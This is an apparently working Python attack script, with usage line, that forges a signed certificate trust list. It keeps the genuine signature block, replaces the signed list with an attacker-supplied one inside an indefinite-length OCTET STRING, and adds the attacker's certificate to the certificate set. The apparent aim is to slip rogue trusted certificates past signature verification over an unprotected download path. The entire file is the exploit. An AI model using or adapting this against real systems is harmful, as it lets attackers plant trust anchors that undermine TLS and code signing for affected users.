#!/usr/bin/python3
"""Forges a trust list from a genuine signed one, the way an attacker on the
plain-HTTP path would try: the genuine SignerInfo is kept, the list inside is
replaced by one of the attacker's, wrapped in an OCTET STRING of indefinite
length, and the attacker's certificate is added to the certificate set.

Usage: forge_ctl.py GENUINE.stl NEWLIST.der ATTACKER.der OUT.stl
  NEWLIST.der is the attacker's bare CertificateTrustList SEQUENCE.
"""
import sys


def enc_len(n):
    if n < 0x80:
        return bytes([n])
    b = n.to_bytes((n.bit_length() + 7) // 8, 'big')
    return bytes([0x80 | len(b)]) + b


def tlv(tag, body):
    return bytes([tag]) + enc_len(len(body)) + body


def children(data):
    out, pos = [], 0
    while pos < len(data):
        tag, n = data[pos], data[pos + 1]
        hdr = 2
        if n & 0x80:
            k = n & 0x7f
            n = int.from_bytes(data[pos + 2:pos + 2 + k], 'big')
            hdr += k
        out.append((tag, data[pos + hdr:pos + hdr + n]))
        pos += hdr + n
    return out


genuine, newlist, attacker, out = (open(p, 'rb').read() if i < 3 else p for i, p in enumerate(sys.argv[1:5]))
(_, ci), = children(genuine)
(oid_tag, oid), (_, wrapper) = children(ci)
(_, sd), = children(wrapper)
parts = children(sd)
version, digests, encap = parts[0], parts[1], parts[2]
rest = parts[3:]
(_, ctype), _content = children(encap[1])
inner = b'\x04\x80' + newlist + b'\x00\x00'
new_encap = tlv(0x30, tlv(0x06, ctype) + tlv(0xA0, inner))
body = tlv(*version) + tlv(*digests) + new_encap
for tag, value in rest:
    if tag == 0xA0:
        value = value + attacker
    body += tlv(tag, value)
forged = tlv(0x30, tlv(oid_tag, oid) + tlv(0xA0, tlv(0x30, body)))
open(out, 'wb').write(forged)
